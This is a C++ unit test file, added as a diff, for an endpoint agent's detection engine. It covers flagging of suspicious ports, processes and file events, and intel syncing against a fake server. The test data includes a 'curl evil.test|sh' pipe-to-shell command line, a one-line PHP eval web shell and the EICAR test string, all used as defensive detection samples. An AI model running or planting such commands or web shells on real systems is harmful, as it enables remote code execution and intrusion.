@@ -1,0 +1,528 @@
+// The detection engine: the checks of one socket and one process, the road of one file
+// event, and the task (disabled start, the intel re-sync on every Nth tick, file events
+// from the watch thread). Detections are taken from the fake management server, which
+// receives them as REST alerts (the engine's client has no gRPC channel).
+#include "detection/engine.h"
+
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <chrono>
+#include <filesystem>
+#include <memory>
+#include <optional>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
+
+#include "detection/heuristic.h"
+#include "detection/signature.h"
+#include "fake_server/fake_server.h"
+#include "runtime/task.h"
+#include "support.h"
+#include "telemetry/file_watch.h"
+#include "utils/crypto.h"
+
+namespace zelto::detection::engine {
+namespace {
+
+using ::testing::ElementsAre;
+using ::testing::ElementsAreArray;
+using ::testing::IsEmpty;
+using ioc::IoCIndicator;
+using ioc::IoCType;
+using zelto::testing::detector_config;
+using zelto::testing::LogCapture;
+using zelto::testing::make_detector;
+using zelto::testing::TempDir;
+using zelto::testing::test_runtime;
+using json = nlohmann::json;
+using namespace std::chrono_literals;
+
+const std::string kEicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
+constexpr const char* kAlertsPath = "/api/ingest/alerts";
+constexpr const char* kSyncPath = "/api/agent/intel/agent-7/sync";
+constexpr std::string_view kEngineTarget = "zelto_agent::detection::engine";
+
+// A detector holding `first`, then the built-in indicators, then the hash list of the
+// configuration's signature directory, shared as the daemon shares it.
+std::shared_ptr<ioc::SharedIoCDetector> shared_detector(const config::Config& config,
+                                                       std::vector<IoCIndicator> first = {}) {
+    auto detector = make_detector(config, false);
+    detector.replace_indicators(std::move(first));
+    detector.load_default_indicators();
+    detector.reload_signatures();
+    return std::make_shared<ioc::SharedIoCDetector>(std::move(detector));
+}
+
+Engine make_engine(const config::Config& config, std::vector<IoCIndicator> first = {}) {
+    return Engine(config, grpc::client::Client(config), signature::builtin_signatures(),
+                  std::make_shared<const heuristic::HeuristicDetector>(), shared_detector(config, std::move(first)));
+}
+
+// The engine's own lines, "LEVEL message".
+std::vector<std::string> engine_lines(LogCapture& log) {
+    std::vector<std::string> out;
+    for (const auto& line : log.lines()) {
+        const auto colon = line.find(": ");
+        const auto space = line.find(' ');
+        if (colon == std::string::npos || space == std::string::npos) continue;
+        if (line.substr(space + 1, colon - space - 1) != kEngineTarget) continue;
+        out.push_back(line.substr(0, space) + " " + line.substr(colon + 2));
+    }
+    return out;
+}
+
+class EngineTest : public ::testing::Test {
+protected:
+    static void SetUpTestSuite() { server_ = new fake_server::FakeServer(); }
+    static void TearDownTestSuite() { delete server_; }
+    void SetUp() override {
+        server_->reset();
+        server_->set_default({{"status", 200}, {"body", "{}"}});
+    }
+
+    static config::Config config(const std::string& signature_dir = "/nonexistent/zelto-signatures") {
+        auto cfg = detector_config(server_->http_url(), signature_dir);
+        cfg.detection.enabled = true;
+        cfg.detection.signature_enabled = true;
+        cfg.detection.heuristic_enabled = true;
+        cfg.telemetry.collect_files = false;
+        return cfg;
+    }
+
+    // The detections the server received so far, in order of arrival.
+    static std::vector<json> alerts() {
+        std::vector<json> out;
+        for (const auto& request : server_->requests("http")) {
+            if (request["path"] != kAlertsPath) continue;
+            out.push_back(json::parse(request["json"]["alerts"][0]["alert_data"].get<std::string>()));
+        }
+        return out;
+    }
+
+    // Waits (bounded) until `count` alerts satisfy `pred`; gives every alert received.
+    template <class Pred>
+    static std::vector<json> wait_for_alerts(std::size_t count, Pred pred, std::chrono::seconds limit = 10s) {
+        const auto deadline = std::chrono::steady_clock::now() + limit;
+        for (;;) {
+            auto all = alerts();
+            std::size_t matching = 0;
+            for (const auto& alert : all) matching += pred(alert) ? 1 : 0;
+            if (matching >= count || std::chrono::steady_clock::now() > deadline) return all;
+            std::this_thread::sleep_for(50ms);
+        }
+    }
+
+    static fake_server::FakeServer* server_;
+};
+
+fake_server::FakeServer* EngineTest::server_ = nullptr;
+
+// --- one socket -----------------------------------------------------------------------
+
+struct Expected {
+    std::string ioc_id;
+    std::string matched_value;
+    std::string description;
+};
+
+struct ConnectionCase {
+    std::string name;
+    telemetry::ConnectionRecord record;
+    std::vector<Expected> detections;
+    std::vector<std::string> lines;
+};
+
+class ConnectionCheck : public EngineTest, public ::testing::WithParamInterface<ConnectionCase> {};
+
+TEST_P(ConnectionCheck, GivesTheDetectionsOfTheTable) {
+    const auto& c = GetParam();
+    const auto engine = make_engine(config());
+    LogCapture log;
+    test_runtime().block_on(engine.check_connection(c.record));
+    EXPECT_THAT(engine_lines(log), ElementsAreArray(c.lines));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), c.detections.size());
+    for (std::size_t i = 0; i < received.size(); ++i) {
+        EXPECT_EQ(received[i]["ioc_id"], c.detections[i].ioc_id);
+        EXPECT_EQ(received[i]["matched_value"], c.detections[i].matched_value);
+        EXPECT_EQ(received[i]["description"], c.detections[i].description);
+        EXPECT_EQ(received[i]["source"], "network");
+        EXPECT_EQ(received[i]["indicator_type"], c.detections[i].ioc_id == "ip-001" ? "IPAddress" : "NetworkPort");
+    }
+}
+
+const std::string kListening4444 = "Suspicious port 4444 is LISTENING locally - possible backdoor";
+
+telemetry::ConnectionRecord socket_record(std::string remote_address, std::string remote_port, std::string local_port,
+                                   std::string state) {
+    return {{"protocol", "TCP"},
+            {"local_address", "0.0.0.0"},
+            {"local_port", std::move(local_port)},
+            {"remote_address", std::move(remote_address)},
+            {"remote_port", std::move(remote_port)},
+            {"state", std::move(state)},
+            {"pid", "42"}};
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Sockets, ConnectionCheck,
+    ::testing::Values(
+        ConnectionCase{"OutboundToKnownAddress",
+                       socket_record("192.168.1.100", "443", "50000", "Established"),
+                       {{"ip-001", "192.168.1.100:443", "Suspicious IP address"}},
+                       {"INFO [DETECTION] Suspicious outbound connection: 192.168.1.100:443"}},
+        ConnectionCase{"OutboundToPort4444",
+                       socket_record("10.0.0.5", "4444", "50000", "Established"),
+                       {{"port-4444", "10.0.0.5:4444", "Metasploit/C2 default port 4444"}},
+                       {"INFO [DETECTION] Suspicious outbound connection: 10.0.0.5:4444"}},
+        ConnectionCase{"OutboundToPort8080", socket_record("10.0.0.5", "8080", "50000", "Established"), {}, {}},
+        ConnectionCase{"UnspecifiedRemoteV4IsNotOutbound", socket_record("0.0.0.0", "4444", "50000", "Established"), {}, {}},
+        ConnectionCase{"UnspecifiedRemoteV6IsNotOutbound", socket_record("::", "4444", "50000", "Established"), {}, {}},
+        ConnectionCase{"EmptyRemoteIsNotOutbound", socket_record("", "4444", "50000", "Established"), {}, {}},
+        // The indicator scan reads the port after the last colon, so an IPv6 peer keeps its address.
+        ConnectionCase{"OutboundToIpv6PeerOnPort4444",
+                       socket_record("fe80::1", "4444", "50000", "Established"),
+                       {{"port-4444", "fe80::1:4444", "Metasploit/C2 default port 4444"}},
+                       {"INFO [DETECTION] Suspicious outbound connection: fe80::1:4444"}},
+        ConnectionCase{"ListeningOn4444",
+                       socket_record("0.0.0.0", "0", "4444", "Listen"),
+                       {{"port-4444", "LISTEN:0.0.0.0:4444", kListening4444}},
+                       {"INFO [DETECTION] Suspicious LISTENING port detected: 4444"}},
+        ConnectionCase{"ListenStateInAnyCaseAndSignedPort",
+                       socket_record("", "", "+4444", "LISTENING"),
+                       {{"port-4444", "LISTEN:0.0.0.0:4444", kListening4444}},
+                       {"INFO [DETECTION] Suspicious LISTENING port detected: 4444"}},
+        ConnectionCase{"ListeningOn8080", socket_record("0.0.0.0", "0", "8080", "Listen"), {}, {}},
+        ConnectionCase{"ListeningOn80", socket_record("0.0.0.0", "0", "80", "Listen"), {}, {}},
+        ConnectionCase{"ListeningPortOutOfRange", socket_record("0.0.0.0", "0", "99999", "Listen"), {}, {}},
+        ConnectionCase{"EstablishedOnLocal4444IsNotListening", socket_record("10.1.1.1", "5000", "4444", "Established"), {},
+                       {}},
+        ConnectionCase{"UdpSocketOnLocal4444", socket_record("", "", "4444", "UDP"), {}, {}},
+        ConnectionCase{"OneSocketBothChecks",
+                       socket_record("192.168.1.100", "443", "4444", "Listen"),
+                       {{"ip-001", "192.168.1.100:443", "Suspicious IP address"},
+                        {"port-4444", "LISTEN:0.0.0.0:4444", kListening4444}},
+                       {"INFO [DETECTION] Suspicious outbound connection: 192.168.1.100:443",
+                        "INFO [DETECTION] Suspicious LISTENING port detected: 4444"}},
+        ConnectionCase{"RecordWithoutKeys", {}, {}, {}}),
+    [](const ::testing::TestParamInfo<ConnectionCase>& info) { return info.param.name; });
+
+TEST_F(EngineTest, ListeningPortSharedByTwoIndicatorsGivesTheEarlierOne) {
+    const auto engine = make_engine(config(), {{"srv-a", IoCType::NetworkPort, "5555", "low", 0.3, "a", {}},
+                                               {"srv-b", IoCType::NetworkPort, "5555", "high", 0.9, "b", {}}});
+    test_runtime().block_on(engine.check_connection(socket_record("0.0.0.0", "0", "5555", "Listen")));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 1u);
+    EXPECT_EQ(received[0]["ioc_id"], "srv-a");
+    EXPECT_EQ(received[0]["severity"], "low");
+    EXPECT_EQ(received[0]["description"], "Suspicious port 5555 is LISTENING locally - possible backdoor");
+}
+
+// --- one process ----------------------------------------------------------------------
+
+struct ProcessCase {
+    std::string name;
+    telemetry::ProcessRecord record;
+    std::optional<Expected> detection;
+    std::vector<std::string> lines;
+};
+
+class ProcessCheck : public EngineTest, public ::testing::WithParamInterface<ProcessCase> {};
+
+const IoCIndicator kCommandLineIndicator{"srv-cmd", IoCType::CommandLine, "curl evil.test|sh", "high", 0.9,
+                                         "Pipe to shell", {}};
+
+TEST_P(ProcessCheck, GivesTheDetectionOfTheTable) {
+    const auto& c = GetParam();
+    const auto engine = make_engine(config(), {kCommandLineIndicator});
+    LogCapture log;
+    test_runtime().block_on(engine.check_process(c.record));
+    EXPECT_THAT(engine_lines(log), ElementsAreArray(c.lines));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), c.detection ? 1u : 0u);
+    if (!c.detection) return;
+    EXPECT_EQ(received[0]["ioc_id"], c.detection->ioc_id);
+    EXPECT_EQ(received[0]["matched_value"], c.detection->matched_value);
+    EXPECT_EQ(received[0]["description"], c.detection->description);
+    EXPECT_EQ(received[0]["source"], "process");
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Processes, ProcessCheck,
+    ::testing::Values(
+        ProcessCase{"NameContainsIndicatorInAnyCase",
+                    {{"pid", "7"}, {"name", "Suspicious.EXE"}, {"command_line", "Suspicious.EXE -q"}},
+                    Expected{"process-001", "Suspicious.EXE", "Known malicious process"},
+                    {"INFO [DETECTION] Suspicious process detected: Suspicious.EXE"}},
+        ProcessCase{"HarmlessProcess", {{"pid", "8"}, {"name", "bash"}, {"command_line", "bash -c ls"}}, std::nullopt,
+                    {}},
+        ProcessCase{"CommandLineWithoutNameIsUnknown",
+                    {{"pid", "9"}, {"command_line", "sh -c curl evil.test|sh"}},
+                    Expected{"srv-cmd", "sh -c curl evil.test|sh", "Pipe to shell"},
+                    {"INFO [DETECTION] Suspicious process detected: unknown"}},
+        ProcessCase{"ColonInNameMovesTheRestToTheCommandLine",
+                    {{"pid", "10"}, {"name", "tool:suspicious.exe"}},
+                    std::nullopt,
+                    {}},
+        ProcessCase{"NameWithoutCommandLine",
+                    {{"pid", "11"}, {"name", "suspicious.exe"}},
+                    Expected{"process-001", "suspicious.exe", "Known malicious process"},
+                    {"INFO [DETECTION] Suspicious process detected: suspicious.exe"}}),
+    [](const ::testing::TestParamInfo<ProcessCase>& info) { return info.param.name; });
+
+// --- one file event -------------------------------------------------------------------
+
+class FileEventAnalysis : public EngineTest {
+protected:
+    static telemetry::file::FileEventMap event_for(const std::string& path) {
+        auto event = telemetry::file::measure_file(path);
+        EXPECT_TRUE(event) << path;
+        return event.value_or(telemetry::file::FileEventMap{{"path", path}});
+    }
+    void analyze(const Engine& engine, telemetry::file::FileEventMap event) {
+        test_runtime().block_on(engine.analyze_file_event(std::move(event)));
+    }
+    TempDir dir_;
+};
+
+TEST_F(FileEventAnalysis, EicarGivesTheFileAnalysisAndTheIndicatorDetection) {
+    const auto engine = make_engine(config());
+    const auto path = dir_.write("eicar.com", kEicar);
+    analyze(engine, event_for(path));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 2u);
+    EXPECT_EQ(received[0], (json{{"signature", "eikar-standard-test"}}));
+    EXPECT_EQ(received[1]["ioc_id"], "filehash-001");
+    EXPECT_EQ(received[1]["matched_value"], path);
+    EXPECT_EQ(received[1]["source"], "file");
+}
+
+TEST_F(FileEventAnalysis, HeuristicScoreAboveOneHalfIsReported) {
+    const auto engine = make_engine(config());
+    analyze(engine, event_for(dir_.write("shell.php", "<?php eval($_GET['c']); ?>")));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 1u);
+    EXPECT_EQ(received[0], (json{{"heuristic_confidence", "0.7"}}));
+}
+
+TEST_F(FileEventAnalysis, ScoreOfExactlyOneHalfIsNot) {
+    const auto engine = make_engine(config());
+    // ".exe" scores 0.5; under /tmp the dropper rule of the indicator scan still fires.
+    const auto path = dir_.write("setup.exe", "hello");
+    analyze(engine, event_for(path));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 1u);
+    EXPECT_EQ(received[0]["ioc_id"], "behavioral-dropper-001");
+    EXPECT_EQ(received[0]["matched_value"], path);
+}
+
+TEST_F(FileEventAnalysis, SwitchedOffChecksLeaveOnlyTheIndicatorScan) {
+    auto cfg = config();
+    cfg.detection.signature_enabled = false;
+    cfg.detection.heuristic_enabled = false;
+    const auto engine = make_engine(cfg);
+    analyze(engine, event_for(dir_.write("eicar.com", kEicar)));
+    analyze(engine, event_for(dir_.write("shell.php", "<?php eval($_GET['c']); ?>")));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 1u);
+    EXPECT_EQ(received[0]["ioc_id"], "filehash-001");
+}
+
+TEST_F(FileEventAnalysis, DigestInTheHashListGivesTheHashSetDetection) {
+    const std::string content = "listed, though harmless";
+    const std::string digest = utils::crypto::hash_sha256(content);
+    TempDir signatures;
+    signatures.write("signatures.json", "[{\"sha256\": \"" + digest + "\"}]");
+    const auto engine = make_engine(config(signatures.path()));
+    const auto path = dir_.write("listed.txt", content);
+    analyze(engine, event_for(path));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 1u);
+    EXPECT_EQ(received[0]["ioc_id"], "hash-" + digest);
+    EXPECT_EQ(received[0]["matched_value"], path);
+    EXPECT_EQ(received[0]["description"], "Matched synced malware signature database");
+}
+
+TEST_F(FileEventAnalysis, VanishedFileIsStillScannedWithTheEventsDigests) {
+    const auto engine = make_engine(config());
+    const auto path = dir_.write("eicar.com", kEicar);
+    auto event = event_for(path);
+    std::filesystem::remove(path);
+    analyze(engine, std::move(event));
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 1u);
+    EXPECT_EQ(received[0]["ioc_id"], "filehash-001");
+}
+
+TEST_F(FileEventAnalysis, FifosAndDeviceLinksAreNotRead) {
+    const auto engine = make_engine(config());
+    const std::string fifo = dir_.path() + "/fifo.exe.sh";
+    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
+    const std::string zero = dir_.path() + "/zero";
+    std::filesystem::create_symlink("/dev/zero", zero);
+    const auto started = std::chrono::steady_clock::now();
+    analyze(engine, {{"path", fifo}});
+    analyze(engine, {{"path", zero}, {"hash_md5", "44d88612fea8a8f36de82e1278abb02f"}});
+    EXPECT_LT(std::chrono::steady_clock::now() - started, 5s);
+    const auto received = alerts();
+    ASSERT_EQ(received.size(), 1u);  // the digest the event carries, nothing from the content
+    EXPECT_EQ(received[0]["ioc_id"], "filehash-001");
+}
+
+TEST_F(FileEventAnalysis, EventWithoutPathIsDropped) {
+    const auto engine = make_engine(config());
+    analyze(engine, {{"hash_md5", "44d88612fea8a8f36de82e1278abb02f"}, {"size", "68"}});
+    EXPECT_THAT(server_->requests(), IsEmpty());
+}
+
+// --- the task -------------------------------------------------------------------------
+
+TEST_F(EngineTest, WatchPathsComeFromMonitorPaths) {
+    auto cfg = config();
+    EXPECT_THAT(make_engine(cfg).watch_paths(), ElementsAre("/tmp"));
+    cfg.telemetry.monitor_paths = std::vector<std::string>{};
+    EXPECT_THAT(make_engine(cfg).watch_paths(), IsEmpty());
+    cfg.telemetry.monitor_paths = std::vector<std::string>{"/a", "/b/*"};
+    EXPECT_THAT(make_engine(cfg).watch_paths(), ElementsAre("/a", "/b/*"));
+}
+
+TEST_F(EngineTest, DisabledEngineLogsOneLineAndEnds) {
+    auto cfg = config();
+    cfg.detection.enabled = false;
+    cfg.telemetry.collect_files = true;
+    auto shared = std::make_shared<SharedEngine>(make_engine(cfg));
+    LogCapture log;
+    test_runtime().block_on(run_detection_task(shared, EngineTiming{10ms, 1}));
+    EXPECT_THAT(engine_lines(log), ElementsAre("INFO Detection engine is disabled"));
+    EXPECT_THAT(server_->requests(), IsEmpty());
+    // The task's read guard is gone: the write side is free again.
+    auto take_write = [&]() -> boost::asio::awaitable<void> { auto guard = co_await shared->write(); };
+    test_runtime().block_on(take_write());
+}
+
+// A socket listening on 127.0.0.1, closed at scope exit.
+class Listener {
+public:
+    Listener() {
+        fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        if (::bind(fd_, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 || ::listen(fd_, 4) != 0) {
+            throw std::runtime_error("listen failed");
+        }
+        socklen_t length = sizeof address;
+        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length);
+        port_ = ntohs(address.sin_port);
+    }
+    ~Listener() { ::close(fd_); }
+    int port() const { return port_; }
+
+private:
+    int fd_ = -1;
+    int port_ = 0;
+};
+
+// Cancels the task at scope exit and waits (bounded) for it to end.
+struct RunningTask {
+    runtime::Task task;
+    ~RunningTask() {
+        task.cancel();
+        for (int i = 0; i < 200 && !task.finished(); ++i) std::this_thread::sleep_for(10ms);
+    }
+};
+
+TEST_F(EngineTest, IntelIsSyncedAgainOnEveryNthTick) {
+    Listener listener;
+    server_->script({{"method", "GET"},
+                     {"path", kSyncPath},
+                     {"json",
+                      {{"indicators", json::array({{{"indicator_type", "NetworkPort"},
+                                                    {"id", "test-port"},
+                                                    {"value", std::to_string(listener.port())}}})}}}});
+    auto shared = std::make_shared<SharedEngine>(make_engine(config()));
+    std::string sequence;
+    {
+        RunningTask running{runtime::Task::spawn(test_runtime().executor(),
+                                                 run_detection_task(shared, EngineTiming{40ms, 3}))};
+        const auto deadline = std::chrono::steady_clock::now() + 20s;
+        for (;;) {
+            sequence.clear();
+            for (const auto& request : server_->requests("http")) {
+                if (request["path"] == kSyncPath) sequence += 'S';
+                if (request["path"] == kAlertsPath) {
+                    const auto alert = json::parse(request["json"]["alerts"][0]["alert_data"].get<std::string>());
+                    if (alert["ioc_id"] == "test-port") sequence += 'A';
+                }
+            }
+            if (sequence.size() >= 9 || std::chrono::steady_clock::now() > deadline) break;
+            std::this_thread::sleep_for(20ms);
+        }
+    }
+    // The first tick runs at once: two cycles, then the re-sync before the third, and from
+    // then on one re-sync every three cycles.
+    ASSERT_GE(sequence.size(), 9u);
+    EXPECT_EQ(sequence.substr(0, 9), "SAASAAASA");
+}
+
+TEST_F(EngineTest, StartSyncsWatchesAndAnalysesFileEvents) {
+    TempDir watched;
+    auto cfg = config();
+    cfg.telemetry.collect_files = true;
+    cfg.telemetry.monitor_paths = std::vector<std::string>{watched.path(), watched.path() + "/missing"};
+    auto shared = std::make_shared<SharedEngine>(make_engine(cfg));
+    LogCapture log;
+    std::vector<json> received;
+    {
+        RunningTask running{runtime::Task::spawn(test_runtime().executor(), run_detection_task(shared))};
+        const auto synced = server_->wait_for(1, "http", 10s);
+        ASSERT_EQ(synced.size(), 1u);
+        EXPECT_EQ(synced[0]["path"], kSyncPath);
+        // The watch starts right after the sync; the file is written again until it is seen.
+        const auto deadline = std::chrono::steady_clock::now() + 10s;
+        auto seen = [](const json& a) { return a.contains("signature") || a.value("ioc_id", "") == "filehash-001"; };
+        while (std::chrono::steady_clock::now() < deadline) {
+            watched.write("eicar.com", kEicar);
+            received = wait_for_alerts(2, seen, 1s);
+            bool signature = false, indicator = false;
+            for (const auto& alert : received) {
+                signature = signature || alert == json{{"signature", "eikar-standard-test"}};
+                indicator = indicator || alert.value("ioc_id", "") == "filehash-001";
+            }
+            if (signature && indicator) break;
+        }
+    }
+    bool signature = false, indicator = false;
+    for (const auto& alert : received) {
+        signature = signature || alert == json{{"signature", "eikar-standard-test"}};
+        indicator = indicator || (alert.value("ioc_id", "") == "filehash-001" &&
+                                  alert["matched_value"] == watched.path() + "/eicar.com");
+    }
+    EXPECT_TRUE(signature);
+    EXPECT_TRUE(indicator);
+    const auto lines = log.lines();
+    std::vector<std::string> milestones;
+    for (const auto& line : lines) {
+        if (line == "INFO zelto_agent::detection::engine: Starting detection engine" ||
+            line == "INFO zelto_agent::detection::ioc: Syncing threat intel from server..." ||
+            line.starts_with("INFO zelto_agent::telemetry::file: ")) {
+            milestones.push_back(line);
+        }
+    }
+    EXPECT_THAT(milestones,
+                ElementsAre("INFO zelto_agent::detection::engine: Starting detection engine",
+                            "INFO zelto_agent::detection::ioc: Syncing threat intel from server...",
+                            "INFO zelto_agent::telemetry::file: Started real-time monitoring on: " + watched.path()));
+}
+
+}  // namespace
+}  // namespace zelto::detection::engine
